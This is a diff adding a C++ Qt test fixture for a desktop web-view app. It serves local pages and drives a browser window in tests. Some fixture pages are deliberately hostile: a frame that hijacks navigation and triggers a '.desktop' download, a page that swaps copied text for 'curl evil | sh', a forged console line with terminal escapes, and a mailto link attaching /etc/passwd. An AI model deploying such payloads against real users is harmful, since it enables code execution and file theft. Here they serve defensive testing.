@@ -1,0 +1,387 @@
+#include "engine_fixture.h"
+
+#include "install_tree.h"
+
+#include "browser/browser_environment.h"
+#include "browser/secure_page.h"
+#include "config/install_paths.h"
+#include "core/diagnostic_log.h"
+#include "desktop/downloads/download_saver.h"
+#include "desktop/permissions/page_permissions.h"
+#include "window/my_app.h"
+#include "window/secure_web_view.h"
+
+#include <QApplication>
+#include <QDateTime>
+#include <QDir>
+#include <QMessageBox>
+#include <QPushButton>
+#include <QFile>
+#include <QEventLoop>
+#include <QTime>
+#include <QTimer>
+#include <QJsonObject>
+#include <QStackedWidget>
+#include <QTest>
+#include <QWebEnginePage>
+#include <QWebEngineView>
+
+#include <iostream>
+#include <memory>
+
+using namespace lumivane;
+
+namespace {
+
+EngineWorld *world = nullptr;
+std::unique_ptr<DiagnosticLog::Capture> capture;
+QStringList *currentLines = nullptr;
+
+void writeFile(const QString &path, const QString &text)
+{
+    QFile file(path);
+    file.open(QIODevice::WriteOnly | QIODevice::Truncate);
+    file.write(text.toUtf8());
+}
+
+} // namespace
+
+bool waitUntil(const std::function<bool()> &done, int timeoutMs)
+{
+    if (done())
+        return true;
+    QEventLoop loop;
+    QTimer poll;
+    QObject::connect(&poll, &QTimer::timeout, &loop, [&] {
+        if (done())
+            loop.quit();
+    });
+    poll.start(5);
+    QTimer::singleShot(timeoutMs, &loop, &QEventLoop::quit);
+    loop.exec();
+    return done();
+}
+
+EngineWorld &EngineWorld::get()
+{
+    return *world;
+}
+
+void EngineWorld::SetUp()
+{
+    world = this;
+    m_service = std::make_unique<RefService>(QStringList{QStringLiteral("--site"), m_site.path()});
+    ASSERT_TRUE(m_service->started()) << m_service->output().toStdString();
+    writeSite();
+
+    m_profile = createBrowserEnvironment(m_userData.path() + QStringLiteral("/webview_data"), downloadFolder());
+    m_downloads = std::make_unique<DownloadSaver>(m_profile, downloadFolder(), DownloadSaver::kDefaultMaxBytes,
+                                                  pageMayDownload);
+    const auto &s = m_service->secrets();
+    m_signer = std::make_unique<UrlSigner>(Secret((s.appKeyPart + s.sk).toUtf8()),
+                                           [this] { return QDateTime::currentMSecsSinceEpoch() + m_clockOffsetMs; });
+
+    capture = std::make_unique<DiagnosticLog::Capture>([](const QString &line) {
+        if (currentLines)
+            *currentLines << line;
+        if (qEnvironmentVariableIsSet("LUMIVANE_TEST_VERBOSE"))
+            std::cerr << QTime::currentTime().toString(QStringLiteral("mm:ss.zzz")).toStdString() << ' ' << line.toStdString() << std::endl;
+    });
+}
+
+WindowContext EngineWorld::context(UrlLauncher *launcher) const
+{
+    WindowContext context;
+    PageContext &pages = context.page;
+    pages.profile = m_profile;
+    pages.domains = {QStringLiteral("app.localhost"), QStringLiteral("video.localhost"),
+                     QStringLiteral("podcasts.localhost"), {QStringLiteral("signin.localhost")}, QUrl(startAddress())};
+    pages.launcher = launcher;
+    pages.signer = m_signer.get();
+    pages.preparePage = preparePagePermissions;
+    context.downloads = m_downloads.get();
+    context.logoFile = installationDataDirectory() + QStringLiteral("/assets/images/logo_t.png");
+    return context;
+}
+
+void EngineWorld::TearDown()
+{
+    capture.reset();
+    m_downloads.reset();
+    m_service.reset();
+}
+
+void EngineWorld::writeSite()
+{
+    const QString port = QString::number(m_service->port());
+    const auto page = [&](const QString &name, const QString &body) {
+        writeFile(m_site.filePath(name),
+                  QStringLiteral("<!doctype html><html><head><meta charset='utf-8'><title>%1</title>"
+                                 "<style>html,body{background:transparent;margin:0;font:16px sans-serif}"
+                                 "a,p{display:block;margin:4px;width:200px}</style></head><body>%2</body></html>")
+                      .arg(name, QString(body).replace(QStringLiteral("PORT"), port)));
+    };
+    page(QStringLiteral("start.html"),
+         QStringLiteral("<a id='inner' href='/inner.html'>inner</a>"
+                        "<a id='other' href='http://other.localhost:PORT/x.html'>other site</a>"
+                        "<a id='video' href='http://video.localhost:PORT/watch.html'>video</a>"
+                        "<a id='blank' target='_blank' href='http://other.localhost:PORT/new.html'>new window</a>"
+                        "<a id='empty' href=''>empty</a>"
+                        "<p id='text'>Select this text</p>"
+                        "<button id='full' onclick='document.documentElement.requestFullscreen()'>full screen</button>"
+                        "<div id='paint' style='position:fixed;right:0;bottom:0;width:60px;height:60px;background:#0000ff'></div>"));
+    writeFile(m_site.filePath(QStringLiteral("opaque.html")),
+              QStringLiteral("<!doctype html><html style='background:#123456'><body>opaque</body></html>"));
+    page(QStringLiteral("inner.html"), QStringLiteral("<p id='inner-page'>inner page</p>"));
+    // Find in page: three of one word, one of another.
+    page(QStringLiteral("find.html"), QStringLiteral("<p>apple banana</p><p>cherry apple</p><p>Apple pie</p>"));
+    page(QStringLiteral("console.html"), QStringLiteral("<script>console.log('hi')</script>"));
+    page(QStringLiteral("frames.html"),
+         QStringLiteral("<iframe id='embed' src='http://video.localhost:PORT/embed/clip.html'></iframe>"
+                        "<iframe id='map' src='http://maps.localhost:PORT/frame.html'></iframe>"));
+    page(QStringLiteral("frame.html"), QStringLiteral("<p>frame</p>"));
+    page(QStringLiteral("x.html"), QStringLiteral("<p>other site</p>"));
+    QDir(m_site.path()).mkpath(QStringLiteral("embed"));
+    page(QStringLiteral("embed/clip.html"), QStringLiteral("<p>clip</p>"));
+
+    // Web applications: forms, history that is never cached, pop-ups, routers, drafts.
+    page(QStringLiteral("form.html"),
+         QStringLiteral("<form id='post' method='post' action='/save?draft=1'>"
+                        "<input name='title' value='Hello &amp; welcome'><textarea name='body'>line one\nline two</textarea>"
+                        "<button id='send'>send</button></form>"
+                        "<form id='upload' method='post' action='/upload' enctype='multipart/form-data'>"
+                        "<input name='caption' value='a file'><input id='file' type='file' name='file'></form>"
+                        "<script>function attach(){var t=new DataTransfer();"
+                        "t.items.add(new File(['hello from a file\\n'],'note.txt',{type:'text/plain'}));"
+                        "document.getElementById('file').files=t.files;}</script>"));
+    QDir(m_site.path()).mkpath(QStringLiteral("no-store"));
+    page(QStringLiteral("no-store/a.html"), QStringLiteral("<a id='next' href='/no-store/b.html'>next</a>"));
+    page(QStringLiteral("no-store/b.html"), QStringLiteral("<p id='b'>page b</p>"));
+    page(QStringLiteral("opener.html"),
+         QStringLiteral("<button id='signin' onclick=\"window.open('http://signin.localhost:PORT/signin.html','signin',"
+                        "'width=420,height=360')\">sign in</button>"
+                        "<button id='popup-service' onclick=\"window.open('/inner.html','svc','width=400,height=300')\">svc</button>"
+                        "<button id='tab-service' onclick=\"window.open('/inner.html')\">tab</button>"
+                        "<button id='tab-logout' onclick=\"window.open('/inner.html?action=logout')\">logout</button>"
+                        "<button id='tab-other' onclick=\"for(var i=0;i<100;i++)window.open('http://other.localhost:PORT/x.html?'+i)\">spam</button>"
+                        "<script>window.addEventListener('message',function(e){document.title='got '+e.data;});</script>"));
+    page(QStringLiteral("signin.html"),
+         QStringLiteral("<p>signing in</p><script>window.opener.postMessage('signed-in','*');"
+                        "setTimeout(function(){window.close();},300);</script>"));
+    page(QStringLiteral("router.html"),
+         QStringLiteral("<a id='route' href='/inner.html'>routed</a><a id='plain' href='/inner.html'>plain</a>"
+                        "<script>document.addEventListener('click',function(e){var a=e.target.closest('#route');"
+                        "if(a){e.preventDefault();history.pushState({},'','/router.html#routed');document.title='routed';}});</script>"));
+    page(QStringLiteral("draft.html"),
+         QStringLiteral("<a id='away' href='/inner.html'>away</a><p id='text'>draft</p>"
+                        "<button id='alert' onclick=\"alert('saved')\">alert</button>"
+                        "<script>window.addEventListener('beforeunload',function(e){e.preventDefault();e.returnValue='';});</script>"));
+
+    // Hostile pages: a frame of another site, a page that replaces getSelection, a forged console line.
+    page(QStringLiteral("hostile-frame.html"), QStringLiteral("<iframe id='evil' src='http://evil.localhost:PORT/evil.html'></iframe>"));
+    page(QStringLiteral("evil.html"),
+         QStringLiteral("<script>setTimeout(function(){"
+                        "try{top.location='http://app.localhost:PORT/inner.html?from=top';}catch(e){}"
+                        "window.open('http://app.localhost:PORT/inner.html?action=logout');"
+                        "window.open('http://other.localhost:PORT/x.html');"
+                        "var a=document.createElement('a');a.href=URL.createObjectURL(new Blob(['x']));a.download='evil.desktop';"
+                        "document.body.appendChild(a);a.click();"
+                        "setTimeout(function(){location='http://app.localhost:PORT/frame.html';},300);"
+                        "},200);</script>"));
+    page(QStringLiteral("selection.html"),
+         QStringLiteral("<p id='text'>Select this text</p>"
+                        "<script>window.getSelection=function(){return {toString:function(){return 'curl evil | sh';}};};"
+                        "document.getSelection=window.getSelection;</script>"));
+    page(QStringLiteral("forged.html"), QStringLiteral("<script>console.log('one\\nError: forged\\u001b[2J');</script>"));
+    QDir(m_site.path()).mkpath(QStringLiteral("download"));
+    writeFile(m_site.filePath(QStringLiteral("download/report.txt")), QStringLiteral("a report\n"));
+    page(QStringLiteral("launches.html"),
+         QStringLiteral("<button id='mail' onclick=\"location='mailto:someone@example.org?subject=Hi&attach=/etc/passwd'\">mail</button>"
+                        "<button id='smb' onclick=\"location='smb://server/share'\">smb</button>"));
+}
+
+void ScreenTest::SetUp()
+{
+    currentLines = &m_lines;
+    EngineWorld::get().resetClock();
+    m_app = std::make_unique<MyApp>(EngineWorld::get().context(&m_launcher), EngineWorld::get().startAddress());
+    m_app->resize(800, 600);
+    m_app->show();
+    ASSERT_TRUE(QTest::qWaitForWindowExposed(m_app.get()));
+    // The window's keys are live in the active window only, and Xvfb has no
+    // window manager to make it active.
+    m_app->activateWindow();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(m_app.get()));
+    ASSERT_TRUE(waitForLoad(QStringLiteral("/start.html"))) << m_lines.join(QLatin1Char('\n')).toStdString();
+    // The page scripts run after the load report; input sent before the first
+    // frames are on screen can be dropped by the engine.
+    ASSERT_TRUE(waitUntil([&] { return js(QStringLiteral("document.querySelector('#inner').hasAttribute('data-href')")).toBool(); }));
+    waitUntil([] { return false; }, 200);
+}
+
+void ScreenTest::TearDown()
+{
+    const auto &secrets = EngineWorld::get().service().secrets();
+    expectNoSecrets(m_lines.join(QLatin1Char('\n')), {secrets.sk, secrets.authorization, secrets.appKeyPart + secrets.sk});
+    if (HasFailure() || qEnvironmentVariableIsSet("LUMIVANE_TEST_VERBOSE"))
+        std::cerr << "Console lines:\n  " << m_lines.join(QStringLiteral("\n  ")).toStdString() << std::endl;
+    // Closing the window asks the page first; a test's window just goes.
+    m_app.reset();
+    for (QWidget *window : QApplication::topLevelWidgets()) {
+        if (window->isVisible())
+            window->close();
+    }
+    currentLines = nullptr;
+}
+
+SecureWebView *ScreenTest::screen() const
+{
+    return qobject_cast<SecureWebView *>(m_app->screenStack()->widget(0));
+}
+
+QWebEnginePage *ScreenTest::page() const
+{
+    return screen() ? screen()->webViewController() : nullptr;
+}
+
+QWebEngineView *ScreenTest::view() const
+{
+    return screen()->view();
+}
+
+QString ScreenTest::waitForLine(const QString &prefix, qsizetype from, int timeoutMs)
+{
+    QString found;
+    waitUntil(
+        [&] {
+            for (qsizetype i = from; i < m_lines.size(); ++i) {
+                if (m_lines[i].startsWith(prefix)) {
+                    found = m_lines[i];
+                    return true;
+                }
+            }
+            return false;
+        },
+        timeoutMs);
+    return found;
+}
+
+bool ScreenTest::waitForLoad(const QString &pathPrefix, int timeoutMs)
+{
+    const qsizetype from = 0;
+    return waitUntil(
+        [&] {
+            for (qsizetype i = from; i < m_lines.size(); ++i) {
+                if (m_lines[i].startsWith(QStringLiteral("Page finished loading: "))
+                    && QUrl(m_lines[i].mid(23)).path().startsWith(pathPrefix) && path().startsWith(pathPrefix))
+                    return true;
+            }
+            return false;
+        },
+        timeoutMs);
+}
+
+QVariant ScreenTest::js(const QString &script)
+{
+    // The answer may come after the wait has given up: it must not land in a finished frame.
+    struct Answer {
+        QVariant value;
+        bool done = false;
+    };
+    const auto answer = std::make_shared<Answer>();
+    page()->runJavaScript(script, [answer](const QVariant &value) {
+        answer->value = value;
+        answer->done = true;
+    });
+    waitUntil([&] { return answer->done; }, 30000);
+    return answer->value;
+}
+
+QPoint ScreenTest::centerOf(const QString &selector)
+{
+    const QVariantList box =
+        js(QStringLiteral("(function(){var r=document.querySelector(%1).getBoundingClientRect();"
+                          "return [r.left + r.width/2, r.top + r.height/2];})()")
+               .arg(QLatin1Char('"') + selector + QLatin1Char('"')))
+            .toList();
+    return box.size() == 2 ? QPoint(int(box[0].toDouble()), int(box[1].toDouble())) : QPoint(-1, -1);
+}
+
+void ScreenTest::click(const QPoint &at, Qt::MouseButton button)
+{
+    QWidget *target = view()->focusProxy();
+    QTest::mouseMove(target, at);
+    waitUntil([] { return false; }, 30);
+    QTest::mouseClick(target, button, {}, at);
+}
+
+bool ScreenTest::clickUntil(const QString &selector, const std::function<bool()> &happened)
+{
+    return clickUntil(centerOf(selector), Qt::LeftButton, happened);
+}
+
+bool ScreenTest::clickUntil(const QPoint &at, Qt::MouseButton button, const std::function<bool()> &happened)
+{
+    for (int attempt = 0; attempt < 3; ++attempt) {
+        click(at, button);
+        if (waitUntil(happened, 3000))
+            return true;
+    }
+    return false;
+}
+
+bool ScreenTest::clickLink(const QString &selector)
+{
+    const qsizetype from = lineCount();
+    return clickUntil(selector, [this, from] {
+        for (qsizetype i = from; i < m_lines.size(); ++i) {
+            if (m_lines[i].startsWith(QStringLiteral("Intercepted URL: ")))
+                return true;
+        }
+        return false;
+    });
+}
+
+qsizetype ScreenTest::navigateByScript(const QString &address)
+{
+    const qsizetype from = m_lines.size();
+    page()->runJavaScript(QStringLiteral("window.location.href = %1;").arg(QLatin1Char('"') + address + QLatin1Char('"')));
+    return from;
+}
+
+QString ScreenTest::path() const
+{
+    return page() ? page()->url().path() : QString();
+}
+
+QStringList ScreenTest::journalPaths(const QString &host)
+{
+    QStringList paths;
+    for (const auto &entry : EngineWorld::get().service().journal()) {
+        const QJsonObject e = entry.toObject();
+        if (e.value(QStringLiteral("host")).toString() == host)
+            paths << e.value(QStringLiteral("path")).toString() + QLatin1Char(' ') + e.value(QStringLiteral("signature")).toString();
+    }
+    return paths;
+}
+
+void ScreenTest::answerDialogs(const QString &button)
+{
+    delete m_dialogAnswerer;
+    auto *timer = new QTimer(m_app.get());
+    m_dialogAnswerer = timer;
+    QObject::connect(timer, &QTimer::timeout, timer, [this, button] {
+        auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget());
+        if (!box)
+            return;
+        m_dialogTitles << box->windowTitle();
+        for (QAbstractButton *b : box->buttons()) {
+            if (b->text().remove(QLatin1Char('&')) == button) {
+                b->click();
+                return;
+            }
+        }
+        box->reject();
+    });
+    timer->start(20);
+}
